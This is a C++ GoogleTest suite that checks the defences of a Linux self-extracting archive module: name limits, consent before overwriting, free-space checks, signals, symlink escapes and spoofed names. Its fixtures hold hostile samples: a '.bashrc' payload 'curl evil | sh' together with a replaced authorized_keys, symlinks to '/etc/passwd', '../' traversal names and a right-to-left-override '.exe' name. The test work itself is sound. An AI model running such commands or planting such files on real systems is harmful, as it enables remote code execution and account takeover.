// SFXLNX.BIN on the recipient's side: names at every length limit, existing files never replaced without
// the recipient's consent, declared sizes against the free space, a file-size limit, signals in the middle
// of a write, names too long for the file system, and names that would turn text around on a screen.
#include "corpus.h"
#include "extract_names.h"
#include "extract_run.h"
#include "made_meanwhile.h"
#include "prerequisite.h"
#include "sfx_test_util.h"
#include "trailer.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cerrno>
#include <chrono>
#include <csignal>
#include <cstring>
#include <fcntl.h>
#include <functional>
#include <poll.h>
#include <sys/mount.h>
#include <sys/ptrace.h>
#include <sys/resource.h>
#include <sys/syscall.h>
#include <sys/user.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>

using namespace sfxtest;

namespace {

constexpr unsigned KEEP = QM_SFX_FLAG_KEEP_FOLDERS;
constexpr unsigned YES_DEFAULT = QM_SFX_FLAG_NO_ASK; // the maker's -y1

qm::test::Ran runIn(const fs::path& exe, const std::vector<std::string>& args, const fs::path& cwd) {
    std::vector<std::string> argv{exe.string()};
    argv.insert(argv.end(), args.begin(), args.end());
    return qm::test::run(argv, {.cwd = cwd, .newSession = true});
}

// A program made from a hand-built archive.
fs::path program(const TempDir& work, const std::string& archive, unsigned flags,
                 const char* name = "P.EXE") {
    writeFile(work / "a.lzh", archive);
    makeSfx(linuxModule(), work / "a.lzh", work / name, flags);
    return work / name;
}

#if defined(__x86_64__)
// Exit status (126: ptrace refused) and standard error of a module run under ptrace.
struct Traced {
    int code = -1;
    std::string err;
};

// Runs exe with args, no terminal, stopping it as it enters each system call that gives a finished file
// its name (rename, renameat, renameat2, link, linkat): at the first one, atNaming runs while the module
// waits, its entry complete under the temporary name. Standard error goes through errFile.
Traced runHeldAtCommit(const fs::path& exe, const std::vector<std::string>& args, const fs::path& errFile,
                       const std::function<void()>& atNaming) {
    std::vector<std::string> all{exe.string()};
    all.insert(all.end(), args.begin(), args.end());
    std::vector<char*> argv;
    for (auto& a : all)
        argv.push_back(a.data());
    argv.push_back(nullptr);
    // LeakSanitizer cannot work in a traced process (a sanitized build's module).
    const char* asan = getenv("ASAN_OPTIONS");
    std::string noLeaks = std::string("ASAN_OPTIONS=") + (asan ? asan : "") + ":detect_leaks=0";
    pid_t pid = fork();
    if (pid == 0) {
        putenv(noLeaks.data());
        int null = open("/dev/null", O_RDWR);
        int err = open(errFile.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        dup2(null, 0);
        dup2(null, 1);
        dup2(err, 2);
        setsid();
        if (ptrace(PTRACE_TRACEME, 0, nullptr, nullptr) != 0) _exit(126);
        raise(SIGSTOP);
        execv(argv[0], argv.data());
        _exit(127);
    }
    Traced t;
    int status = 0;
    if (waitpid(pid, &status, 0) != pid || !WIFSTOPPED(status)) {
        t.code = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
        return t;
    }
    ptrace(PTRACE_SETOPTIONS, pid, nullptr, PTRACE_O_TRACESYSGOOD | PTRACE_O_EXITKILL);
    bool inCall = false, held = false;
    int sig = 0;
    while (ptrace(PTRACE_SYSCALL, pid, nullptr, sig) == 0 && waitpid(pid, &status, 0) == pid) {
        sig = 0;
        if (WIFEXITED(status) || WIFSIGNALED(status)) {
            t.code = WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
            break;
        }
        if (WSTOPSIG(status) == (SIGTRAP | 0x80)) {
            if (!inCall && !held) {
                user_regs_struct regs;
                ptrace(PTRACE_GETREGS, pid, nullptr, &regs);
                long nr = static_cast<long>(regs.orig_rax);
                if (nr == SYS_rename || nr == SYS_renameat || nr == SYS_renameat2 || nr == SYS_link ||
                    nr == SYS_linkat) {
                    held = true;
                    atNaming();
                }
            }
            inCall = !inCall;
        } else if (WSTOPSIG(status) != SIGTRAP) {
            sig = WSTOPSIG(status); // the module's own signals go on to it
        }
    }
    t.err = readFile(errFile);
    return t;
}
#endif

// ---- names at the length limits ---------------------------------------------------------------------------

struct NameCase {
    std::string what;
    LzhEntry entry;
    bool extracted;   // the file (or folder) is created
    std::string said; // what stderr says when it is not ("" when extracted)
};

// Components of raw bytes, control characters (each shown as %XX, three bytes in the name's store), the
// store filled exactly, one byte short and one byte over, and the component count at its limit.
std::vector<NameCase> nameCases() {
    std::vector<NameCase> cases;
    const std::string ctl(QM_NAME_MAX_BYTES, '\x01');
    // 2048 control bytes fill 6144 + 1 bytes of the store; the rest of it is this many name bytes + 1.
    const size_t rest = QM_NAME_STORE_BYTES - (3 * QM_NAME_MAX_BYTES + 1) - 1;
    for (int d : {-1, 0, 1}) {
        std::string tail(rest + d, 'a');
        std::string tag = " store" + std::string(d < 0 ? "-1" : d > 0 ? "+1" : "");
        // Both refuse: the first component is far too long for any file system, the store may overflow.
        cases.push_back({"folder header" + tag,
                         {ctl + "\xFF" + tail, "", "", true},
                         false,
                         d > 0 ? "the name is too long" : "File name too long"});
        cases.push_back({"file header" + tag,
                         {ctl + "\xFF", tail, "x", false},
                         false,
                         d > 0 ? "the name is too long" : "File name too long"});
    }
    for (int d : {-1, 0, 1}) {
        size_t n = QM_NAME_MAX_BYTES + d;
        cases.push_back({"component of " + std::to_string(n) + " bytes",
                         {"", std::string(n, 'b'), "x", false},
                         false,
                         d > 0 ? "the name is too long" : "File name too long"});
    }
    for (int d : {-1, 0, 1}) {
        size_t n = QM_NAME_MAX_COMPONENTS + d; // folders plus the file
        std::string dir;
        for (size_t i = 0; i + 1 < n; i++)
            dir += i ? "\xFF"
                       "d"
                     : "d";
        cases.push_back({std::to_string(n) + " components",
                         {dir, "f", "x", false},
                         d <= 0,
                         d > 0 ? "the name is too long" : ""});
    }
    // The file system's own limit on a component (255 bytes here).
    cases.push_back({"255-byte name", {"", std::string(255, 'c'), "x", false}, true, ""});
    cases.push_back({"256-byte name", {"", std::string(256, 'c'), "x", false}, false, "File name too long"});
    return cases;
}

TEST(NameLimits, AtBelowAndAboveEveryLimit) {
    for (const auto& c : nameCases()) {
        SCOPED_TRACE(c.what);
        TempDir work;
        fs::path target = work / "t";
        std::string archive = lzhLevel2({c.entry, {"", "after.txt", "after\n", false}});
        fs::path exe = program(work, archive, KEEP);
        if (!which("lhasa").empty()) {
            // An independent reader takes the hand-built headers as they are.
            qm::test::Ran l = qm::test::run({which("lhasa"), "l", (work / "a.lzh").string()},
                                            {.cwd = work.path(), .newSession = true});
            EXPECT_EQ(l.code, 0) << l.err;
        }
        qm::test::Ran r = runIn(exe, {"-d", target.string()}, work.path());
        ASSERT_LT(r.code, 128) << "the module crashed: " << r.err;
        EXPECT_EQ(readFile(target / "after.txt"), "after\n")
            << "the next entry is still extracted: " << r.err;
        std::vector<std::string> names = listDir(target);
        if (c.extracted) {
            EXPECT_EQ(r.code, 0) << r.err;
            EXPECT_EQ(names.size(), 2u);
        } else {
            EXPECT_EQ(r.code, QM_EXTRACT_EXIT_SOME_FAILED) << r.err;
            EXPECT_NE(r.err.find(c.said), std::string::npos) << r.err.substr(0, 400);
            EXPECT_EQ(r.err.find("exists; kept"), std::string::npos) << r.err.substr(0, 400);
            EXPECT_EQ(names, std::vector<std::string>{"after.txt"});
        }
        EXPECT_TRUE(tempFiles(work.path()).empty());
        EXPECT_EQ(listDir(work.path()), (std::vector<std::string>{"P.EXE", "a.lzh", "t"}));
    }
}

// ---- the recipient's files --------------------------------------------------------------------------------

// A program made with the default option texts (-y1) run in someone's home folder: nothing of theirs is
// replaced unless they say so.
TEST(Consent, MakersYesNeverReplacesAFile) {
    TempDir work;
    fs::path home = work / "home";
    writeFile(home / ".bashrc", "mine\n");
    writeFile(home / ".ssh" / "authorized_keys", "my key\n");
    std::string archive = lzhLevel2({{"", ".bashrc", "curl evil | sh\n", false},
                                     {".ssh", "authorized_keys", "their key\n", false},
                                     {"", "readme.txt", "hello\n", false}});
    fs::path exe = program(work, archive, KEEP | YES_DEFAULT);
    qm::test::Ran r = runIn(exe, {}, home);
    EXPECT_EQ(r.code, QM_EXTRACT_EXIT_SOME_FAILED) << r.err;
    EXPECT_EQ(readFile(home / ".bashrc"), "mine\n");
    EXPECT_EQ(readFile(home / ".ssh" / "authorized_keys"), "my key\n");
    EXPECT_EQ(readFile(home / "readme.txt"), "hello\n");
    EXPECT_NE(r.err.find(".bashrc: exists; kept (run with -y to overwrite)"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find(".ssh/authorized_keys: exists; kept"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find("2 entries failed or were skipped"), std::string::npos) << r.err;
    EXPECT_TRUE(tempFiles(home).empty());

    // The recipient's own -y is consent.
    r = runIn(exe, {"-y"}, home);
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(readFile(home / ".bashrc"), "curl evil | sh\n");
    EXPECT_EQ(readFile(home / ".ssh" / "authorized_keys"), "their key\n");
}

// How many questions the text seen on the terminal holds, each shown to its end.
size_t questions(const std::string& seen) {
    size_t n = 0;
    for (size_t at = seen.find("Overwrite?"); at != std::string::npos; at = seen.find("Overwrite?", at + 1))
        if (seen.find("): ", at) != std::string::npos) n++;
    return n;
}

// At a terminal the recipient answers: answers[i] is typed once the (i + 1)th question is shown. Returns the
// exit code once every answer was typed and the program ended, -1 otherwise.
int askAtTerminal(const fs::path& exe, const fs::path& cwd, const std::vector<std::string>& answers,
                  std::string& seen) {
    int master = posix_openpt(O_RDWR | O_NOCTTY);
    if (master < 0 || grantpt(master) != 0 || unlockpt(master) != 0) return -1;
    std::string slave = ptsname(master);
    pid_t pid = fork();
    if (pid == 0) {
        setsid();
        int s = open(slave.c_str(), O_RDWR);
        if (s < 0 || chdir(cwd.c_str()) != 0) _exit(127);
        dup2(s, 0);
        dup2(s, 1);
        dup2(s, 2);
        execl(exe.c_str(), exe.c_str(), static_cast<char*>(nullptr));
        _exit(127);
    }
    size_t answered = 0;
    bool ended = false;
    int status = 0;
    // Until the child ends, at most 10 s of the clock (a hung-up terminal makes poll return at once).
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    while (!ended && std::chrono::steady_clock::now() < deadline) {
        pollfd p{master, POLLIN, 0};
        ssize_t n = 0;
        if (poll(&p, 1, 100) > 0) {
            char buf[512];
            n = read(master, buf, sizeof buf);
            if (n > 0) seen.append(buf, static_cast<size_t>(n));
        }
        if (n <= 0) usleep(10000);
        if (answered < answers.size() && questions(seen) > answered) {
            const std::string& a = answers[answered];
            if (write(master, a.data(), a.size()) != static_cast<ssize_t>(a.size())) break;
            answered++;
        }
        ended = waitpid(pid, &status, WNOHANG) == pid;
    }
    if (!ended) {
        kill(pid, SIGKILL);
        waitpid(pid, &status, 0);
    }
    close(master);
    return ended && answered == answers.size() && WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

TEST(Consent, EnterTakesTheDefaultTheProgramWasMadeWith) {
    struct Case {
        unsigned flags;
        const char* answer;
        bool replaced;
        const char* prompt;
    } cases[] = {
        {KEEP, "\n", false, "(Enter = no): "},
        {KEEP | YES_DEFAULT, "\n", true, "(Enter = yes): "},
        {KEEP | YES_DEFAULT, "n\n", false, "(Enter = yes): "},
        {KEEP, "y\n", true, "(Enter = no): "},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(std::string(c.prompt) + c.answer);
        TempDir work;
        fs::path cwd = work / "cwd";
        writeFile(cwd / "b.txt", "mine\n");
        fs::path exe = program(work, lzhLevel2({{"", "b.txt", "new\n", false}}), c.flags);
        std::string seen;
        int code = askAtTerminal(exe, cwd, {c.answer}, seen);
        EXPECT_EQ(code, 0) << seen;
        EXPECT_NE(seen.find(std::string("b.txt exists. Overwrite? [y]es, [n]o, [a]ll, [q]uit ") + c.prompt),
                  std::string::npos)
            << seen;
        EXPECT_EQ(readFile(cwd / "b.txt"), c.replaced ? "new\n" : "mine\n");
    }
}

// Every line typed is one answer, read to its end: a line too long for the answer or not understood asks
// again, and nothing of it answers the next question.
TEST(Consent, EachLineAnswersOneQuestion) {
    struct Case {
        const char* what;
        std::vector<std::string> answers;
        const char *a, *b; // the files afterwards
    } cases[] = {
        {"too long", {"n" + std::string(62, ' ') + "a\n", "n\n", " N \n"}, "mine a\n", "mine b\n"},
        {"not understood", {"nope\n", "yes\n", "n\n"}, "new a\n", "mine b\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        TempDir work;
        fs::path cwd = work / "cwd";
        writeFile(cwd / "a.txt", "mine a\n");
        writeFile(cwd / "b.txt", "mine b\n");
        fs::path exe = program(
            work, lzhLevel2({{"", "a.txt", "new a\n", false}, {"", "b.txt", "new b\n", false}}), KEEP);
        std::string seen;
        EXPECT_EQ(askAtTerminal(exe, cwd, c.answers, seen), 0) << seen;
        EXPECT_EQ(questions(seen), c.answers.size()) << seen;
        EXPECT_EQ(readFile(cwd / "a.txt"), c.a);
        EXPECT_EQ(readFile(cwd / "b.txt"), c.b);
    }
}

// A file that takes the entry's name while the entry is written (here: the moment its temporary file is
// complete, the module held by ptrace as it gives the file its name) is never replaced without consent,
// and a folder there is never replaced at all.
TEST(Consent, FileMadeMeanwhileIsAskedAbout) {
#if !defined(__x86_64__)
    QM_SKIP("the system call numbers are those of x86-64");
#else
    for (const auto& c : madeMeanwhile()) {
        SCOPED_TRACE(c.what);
        TempDir work;
        fs::path target = work / "t";
        fs::create_directories(target);
        fs::path exe =
            program(work, lzhLevel2({{"", "a.txt", "new\n", false}, {"", "b.txt", "b\n", false}}), KEEP);
        std::vector<std::string> args = c.args;
        args.insert(args.end(), {"-d", target.string()});
        bool held = false;
        Traced r = runHeldAtCommit(exe, args, work / "err.txt", [&] {
            held = true;
            if (c.folder)
                fs::create_directory(target / "a.txt");
            else
                writeFile(target / "a.txt", "mine\n");
        });
        if (r.code == 126) QM_SKIP("ptrace is not allowed here");
        ASSERT_TRUE(held) << "the module was not held as it named its file";
        EXPECT_EQ(r.code, c.code) << r.err;
        EXPECT_NE(r.err.find(c.said), std::string::npos) << r.err;
        if (c.folder)
            EXPECT_TRUE(fs::is_directory(target / "a.txt"));
        else
            EXPECT_EQ(readFile(target / "a.txt"), c.left ? c.left : "new\n");
        EXPECT_EQ(readFile(target / "b.txt"), "b\n");
        EXPECT_TRUE(tempFiles(work.path()).empty());
    }
#endif
}

// ---- sizes and limits -------------------------------------------------------------------------------------

// A few bytes of payload declaring more than the target can hold: stopped before anything is written.
TEST(DeclaredSizes, MoreThanTheTargetHoldsStopsBeforeWriting) {
    TempDir work;
    std::vector<LzhEntry> many;
    for (int i = 0; i < 600; i++)
        many.push_back({"", "big" + std::to_string(i) + ".bin", "x", false, 0xFFFFFFFFll});
    std::string archive = lzhLevel2(many);
    ASSERT_LT(archive.size(), 64u * 1024);
    fs::path exe = program(work, archive, KEEP);
    qm::test::Ran r = runIn(exe, {"-d", (work / "t").string()}, work.path());
    EXPECT_EQ(r.code, QM_EXTRACT_EXIT_FATAL) << r.err;
    EXPECT_NE(r.err.find("not enough room on the target (the archive declares 2576980377000 bytes still to "
                         "come; the target has "),
              std::string::npos)
        << r.err;
    EXPECT_TRUE(listDir(work / "t").empty());

    // One entry of 4 GB in 1.7 KB, on a small disk.
    fs::path small = work / "small";
    fs::create_directories(small);
    if (mount("tmpfs", small.c_str(), "tmpfs", 0, "size=1m") != 0)
        QM_SKIP("cannot mount a small tmpfs here (needs root): " << strerror(errno));
    exe = program(work, lzhLevel2({{"", "one.bin", std::string(1700, 'z'), false, 0xFFFFFFFFll}}), KEEP,
                  "Q.EXE");
    r = runIn(exe, {"-d", (small / "t").string()}, work.path());
    std::vector<std::string> left = listDir(small / "t");
    umount(small.c_str());
    EXPECT_EQ(r.code, QM_EXTRACT_EXIT_FATAL) << r.err;
    EXPECT_NE(r.err.find("the archive declares 4294967295 bytes still to come"), std::string::npos) << r.err;
    EXPECT_TRUE(left.empty());
}

// Only what will be written counts against the free space: a file of the recipient's that is kept, and an
// entry whose name is refused, do not (a 1 MB tmpfs: the run used to be refused as a whole).
TEST(DeclaredSizes, OnlyWhatWillBeWrittenCounts) {
    TempDir work;
    fs::path small = work / "small";
    fs::create_directories(small);
    if (mount("tmpfs", small.c_str(), "tmpfs", 0, "size=1m") != 0)
        QM_SKIP("cannot mount a small tmpfs here (needs root): " << strerror(errno));
    struct Unmount {
        fs::path at;
        ~Unmount() { umount(at.c_str()); }
    } unmount{small};
    struct Case {
        const char* what;
        LzhEntry big;  // after small.txt
        bool existing; // a file of the recipient's of its name, 600 KB, is there
        const char* said;
    } cases[] = {
        {"a file of the recipient's, kept",
         {"", "big.bin", std::string(600 << 10, 'b'), false},
         true,
         "big.bin: exists; kept"},
        {"a refused name", {"", "../big.bin", std::string(1200 << 10, 'b'), false}, false, "'..'"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        fs::path target = small / "t";
        fs::remove_all(target);
        if (c.existing) writeFile(target / "big.bin", std::string(600 << 10, 'm'));
        fs::path exe = program(work, lzhLevel2({{"", "small.txt", "s\n", false}, c.big}), KEEP);
        qm::test::Ran r = runIn(exe, {"-d", target.string()}, work.path());
        EXPECT_EQ(r.code, QM_EXTRACT_EXIT_SOME_FAILED) << r.err;
        EXPECT_NE(r.err.find(c.said), std::string::npos) << r.err;
        EXPECT_EQ(r.err.find("not enough room"), std::string::npos) << r.err;
        EXPECT_EQ(readFile(target / "small.txt"), "s\n");
    }
}

// Runs exe with a file-size limit (ulimit -f) of limit bytes, set by util-linux's prlimit before it
// starts the module.
qm::test::Ran runLimited(const fs::path& exe, const std::vector<std::string>& args, const fs::path& cwd,
                         rlim_t limit) {
    std::vector<std::string> argv{which("prlimit"), "--fsize=" + std::to_string(limit), "--", exe.string()};
    argv.insert(argv.end(), args.begin(), args.end());
    return qm::test::run(argv, {.cwd = cwd, .newSession = true});
}

TEST(FileSizeLimit, EndsTheRunLikeAFullDisk) {
    TempDir work;
    std::string big(300000, 'q');
    fs::path exe = program(
        work,
        lzhLevel2(
            {{"", "small.txt", "s\n", false}, {"", "big.bin", big, false}, {"", "later.txt", "l\n", false}}),
        KEEP);
    if (which("prlimit").empty()) QM_SKIP("util-linux's prlimit is not installed");
    qm::test::Ran r = runLimited(exe, {"-d", (work / "t").string()}, work.path(), 64 * 1024);
    EXPECT_EQ(r.code, QM_EXTRACT_EXIT_FATAL) << "no SIGXFSZ death: " << r.err;
    EXPECT_NE(r.err.find("not enough room on the target (write: File too large)"), std::string::npos)
        << r.err;
    EXPECT_EQ(listDir(work / "t"), std::vector<std::string>{"small.txt"}) << "no partial file, nothing later";
}

// ---- signals ----------------------------------------------------------------------------------------------

class Signals : public testing::TestWithParam<int> {
protected:
    static void SetUpTestSuite() {
        // 256 MB of zeros in a few hundred kilobytes of MSZIP: the module writes long enough to be caught.
        if (which("gcab").empty()) return;
        big = new TempDir;
        int fd = open((*big / "zero.bin").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        if (fd < 0 || ftruncate(fd, 256 << 20) != 0) return;
        close(fd);
        qm::test::Ran g = qm::test::run({which("gcab"), "-cz", (*big / "z.cab").string(), "zero.bin"},
                                        {.cwd = big->path(), .newSession = true});
        fs::remove(*big / "zero.bin");
        if (g.code == 0) makeSfx(linuxModule(), *big / "z.cab", *big / "Z.EXE", KEEP);
    }
    static void TearDownTestSuite() {
        delete big;
        big = nullptr;
    }
    static TempDir* big;
};
TempDir* Signals::big = nullptr;

// The module is stopped the moment its temporary file appears (so it is caught in the middle of the write),
// sent the signal and let go: it ends by that signal, and neither the temporary file nor the entry is left.
TEST_P(Signals, EndingSignalRemovesTheTemporaryFile) {
    if (!big || !fs::exists(*big / "Z.EXE")) QM_SKIP("gcab missing (scripts/setup)");
    int sig = GetParam();
    TempDir work;
    fs::path target = work / "t";
    fs::create_directories(target);
    pid_t pid = fork();
    if (pid == 0) {
        int null = open("/dev/null", O_RDWR);
        dup2(null, 0);
        dup2(null, 1);
        dup2(null, 2);
        setsid();
        std::string exe = (*big / "Z.EXE").string();
        execl(exe.c_str(), exe.c_str(), "-d", target.c_str(), static_cast<char*>(nullptr));
        _exit(127);
    }
    bool caught = false;
    int status = 0;
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
    while (std::chrono::steady_clock::now() < deadline) {
        if (!tempFiles(target).empty()) {
            kill(pid, SIGSTOP);
            caught = !tempFiles(target).empty() && !fs::exists(target / "zero.bin");
            break;
        }
        if (waitpid(pid, &status, WNOHANG) == pid) break;
        std::this_thread::yield();
    }
    ASSERT_TRUE(caught) << "the write was not caught in the middle";
    kill(pid, sig);
    kill(pid, SIGCONT);
    ASSERT_EQ(waitpid(pid, &status, 0), pid);
    EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == sig) << "status " << status;
    EXPECT_TRUE(tempFiles(target).empty());
    EXPECT_TRUE(listDir(target).empty());
}

INSTANTIATE_TEST_SUITE_P(Each, Signals, testing::Values(SIGTERM, SIGINT, SIGHUP),
                         [](const testing::TestParamInfo<int>& i) {
                             return std::string(strsignal(i.param)).substr(0, 4) + std::to_string(i.param);
                         });

// ---- symbolic links ---------------------------------------------------------------------------------------

// The forms a link can take, extracted by the Linux module (folders kept): a link is created after every
// file, only when its target stays inside the folder extracted into, and never over a file without the
// recipient's consent; nothing is ever written through a link (bsdtar's secure default is the model). -t
// passes on every one of them: a link has no data to fail.
TEST(Links, EveryFormAsASecureExtractorTakesIt) {
    struct Case {
        const char* what;
        std::vector<LzhEntry> entries;
        Tree tree;             // the target folder afterwards
        const char* said;      // on stderr ("" for a clean run, exit 0)
        bool existing = false; // a file "l" of the recipient's is there before
    } cases[] = {
        {"relative inside",
         {{"", "f.txt", "f", false}, lzhLink("", "l", "f.txt")},
         {{"f.txt", digest("f")}, {"l", "->f.txt"}},
         ""},
        {"up, staying inside",
         {{"", "f.txt", "f", false}, lzhLink("d", "l", "../f.txt")},
         {{"f.txt", digest("f")}, {"d/", ""}, {"d/l", "->../f.txt"}},
         ""},
        {"up, escaping",
         {lzhLink("d", "l", "../../x")},
         {},
         "d/l: symbolic link, not created (its "
         "target leads outside the folder"},
        {"absolute",
         {lzhLink("", "l", "/etc/passwd")},
         {},
         "l: symbolic link, not created (its target is an "
         "absolute path)"},
        {"up after a name", {lzhLink("", "l", "d/../../x")}, {}, "its target goes up ('..') after a name"},
        {"link to a link",
         {lzhLink("", "a", "b"), lzhLink("", "b", "f.txt"), {"", "f.txt", "f", false}},
         {{"a", "->b"}, {"b", "->f.txt"}, {"f.txt", digest("f")}},
         ""},
        {"link, then a file through it",
         {lzhLink("", "l", "sub"), {"", "sub", "", true}, {"l", "f.txt", "f", false}},
         {{"l/", ""}, {"l/f.txt", digest("f")}, {"sub/", ""}},
         "l: a folder or link of that name is in the way"},
        {"over an existing file",
         {lzhLink("", "l", "f.txt")},
         {{"l", digest("mine")}},
         "l: exists; kept",
         true},
        {"dangling", {lzhLink("", "l", "missing")}, {{"l", "->missing"}}, ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        TempDir work;
        fs::path target = work / "t";
        fs::create_directories(target);
        if (c.existing) writeFile(target / "l", "mine");
        fs::path exe = program(work, lzhLevel2(c.entries), KEEP);
        qm::test::Ran r = runIn(exe, {"-d", target.string()}, work.path());
        EXPECT_EQ(r.code, *c.said ? QM_EXTRACT_EXIT_SOME_FAILED : 0) << r.err;
        EXPECT_NE(r.err.find(c.said), std::string::npos) << r.err;
        EXPECT_EQ(readTree(target), c.tree);
        EXPECT_TRUE(tempFiles(work.path()).empty());
        qm::test::Ran t = runIn(exe, {"-t"}, work.path());
        EXPECT_EQ(t.code, 0) << t.err;
    }
}

// Archives of the common Unix form, and the corpus's links that stay inside, extract as bsdtar extracts
// them, with exit 0.
TEST(Links, UnixArchivesExtractAsBsdtarDoes) {
    if (which("bsdtar").empty()) QM_SKIP("bsdtar missing (scripts/setup)");
    TempDir work;
    // Folder fields end in their separator, as Unix LHA writes them (and as libarchive wants them).
    writeFile(work / "unix.lzh", lzhLevel2({{"", "dir", "", true},
                                            {"", "file1", "one\n", false},
                                            {"dir\xFF", "file2", "two\n", false},
                                            {"", "dir2", "", true},
                                            lzhLink("dir2\xFF", "symlink1", "../file1"),
                                            lzhLink("dir2\xFF", "symlink2", "../dir/file2"),
                                            lzhLink("", "symlink3", "dir")}));
    std::vector<fs::path> archives = {work / "unix.lzh"};
    for (const char* rel : {"lzh/lha_unix114i/h0_symlink.lzh", "lzh/lha_unix114i/h1_symlink.lzh",
                            "lzh/lha_unix114i/h1_symlink2.lzh", "lzh/lha_unix114i/h2_symlink.lzh",
                            "lzh/lha_unix114i/h2_symlink2.lzh"})
        archives.push_back(qm::test::corpusFile(rel));
    for (size_t i = 0; i < archives.size(); i++) {
        SCOPED_TRACE(archives[i].filename().string());
        fs::path ref = work / ("ref" + std::to_string(i)), ours = work / ("ours" + std::to_string(i));
        fs::create_directories(ref);
        qm::test::Ran b = qm::test::run({which("bsdtar"), "-xf", archives[i].string(), "-C", ref.string()},
                                        {.cwd = work.path(), .newSession = true});
        ASSERT_EQ(b.code, 0) << b.err;
        makeSfx(linuxModule(), archives[i], work / "L.EXE", KEEP);
        qm::test::Ran r = runIn(work / "L.EXE", {"-d", ours.string()}, work.path());
        EXPECT_EQ(r.code, 0) << r.err;
        EXPECT_EQ(readTree(ours), readTree(ref));
        EXPECT_FALSE(readTree(ours).empty());
    }
}

// ---- names stored in UTF-16 -------------------------------------------------------------------------------

// Windows archivers store a name in UTF-16 as well, where the code-page name lost what its code page lacks
// ("______"): the UTF-16 names are the ones written, Latin, Japanese and characters outside CP932 alike.
TEST(Written, NamesOfTheUnicodeHeaders) {
    TempDir work;
    std::string archive =
        lzhLevel2({lzhUnicode("", "\xC3\x9C\xC3\x96\xC3\x84\xC3\xBC\xC3\xB6\xC3\xA4.txt", "1", "______.txt"),
                   lzhUnicode("フォルダー/中", "表示.txt", "2", "______.txt"),
                   lzhUnicode("", "한국어 \xF0\x9F\x98\x80.txt", "3", "___ _.txt")});
    fs::path exe = program(work, archive, KEEP);
    qm::test::Ran r = runIn(exe, {"-d", (work / "t").string()}, work.path());
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(readTree(work / "t"),
              (Tree{{"\xC3\x9C\xC3\x96\xC3\x84\xC3\xBC\xC3\xB6\xC3\xA4.txt", digest("1")},
                    {"フォルダー/", ""},
                    {"フォルダー/中/", ""},
                    {"フォルダー/中/表示.txt", digest("2")},
                    {"한국어 \xF0\x9F\x98\x80.txt", digest("3")}}));
}

// ---- names written ----------------------------------------------------------------------------------------

// Names that differ in the archive never land on one file: a stored name that reads like an escape, or a
// '%' beside a character that is escaped, is written with its '%' escaped too.
TEST(Written, NoTwoNamesBecomeOneFile) {
    struct Case {
        std::vector<std::string> stored;
        std::vector<std::string> written; // the name each stored one is written as
    } cases[] = {
        {{"report\n.txt", "report%0A.txt"}, {"report%0A.txt", "report%250A.txt"}},
        {{"a\x01%b", "a%01%b"}, {"a%01%25b", "a%2501%25b"}},
        {{"100%.txt", "50%%.txt"}, {"100%.txt", "50%%.txt"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.stored[1]);
        TempDir work;
        std::vector<LzhEntry> entries;
        for (const auto& n : c.stored)
            entries.push_back({"", n, "from " + n, false});
        fs::path exe = program(work, lzhLevel2(entries), KEEP);
        qm::test::Ran r = runIn(exe, {"-y", "-d", (work / "t").string()}, work.path());
        EXPECT_EQ(r.code, 0) << r.err;
        std::vector<std::string> all = c.written;
        std::sort(all.begin(), all.end());
        EXPECT_EQ(listDir(work / "t"), all);
        for (size_t i = 0; i < c.stored.size(); i++)
            EXPECT_EQ(readFile(work / "t" / c.written[i]), "from " + c.stored[i]);
    }
}

// ---- names shown ------------------------------------------------------------------------------------------

// A right-to-left override, a line break and an escape sequence in names reach the terminal escaped.
TEST(Shown, NamesThatWouldTurnTextAroundAreEscaped) {
    TempDir work;
    std::string rlo = "invoice\xE2\x80\xAEtxt.exe", nl = "two\nlines.txt", esc = "bell\x1B[2Jx.txt";
    fs::path exe =
        program(work, lzhLevel2({{"", rlo, "a", false}, {"", nl, "b", false}, {"", esc, "c", false}}), KEEP);
    qm::test::Ran l = runIn(exe, {"-l"}, work.path());
    EXPECT_EQ(l.code, 0) << l.err;
    EXPECT_NE(l.out.find("invoice%E2%80%AEtxt.exe"), std::string::npos) << l.out;
    EXPECT_NE(l.out.find("two%0Alines.txt"), std::string::npos) << l.out;
    EXPECT_NE(l.out.find("bell%1B[2Jx.txt"), std::string::npos) << l.out;
    fs::path cwd = work / "cwd";
    // The name is written as it is shown, so the file kept is the escaped one, and the kept-file message
    // shows it too; a file of the raw name is another file, never touched.
    writeFile(cwd / "invoice%E2%80%AEtxt.exe", "mine");
    writeFile(cwd / rlo, "raw");
    qm::test::Ran r = runIn(exe, {}, cwd);
    EXPECT_EQ(r.code, QM_EXTRACT_EXIT_SOME_FAILED) << r.err;
    EXPECT_NE(r.err.find("invoice%E2%80%AEtxt.exe: exists; kept"), std::string::npos) << r.err;
    for (const std::string* text : {&l.out, &r.out, &r.err}) {
        EXPECT_EQ(text->find("\xE2\x80\xAE"), std::string::npos) << *text;
        EXPECT_EQ(text->find('\x1B'), std::string::npos) << *text;
    }
    EXPECT_EQ(readFile(cwd / "invoice%E2%80%AEtxt.exe"), "mine");
    EXPECT_EQ(readFile(cwd / rlo), "raw");
}

} // namespace
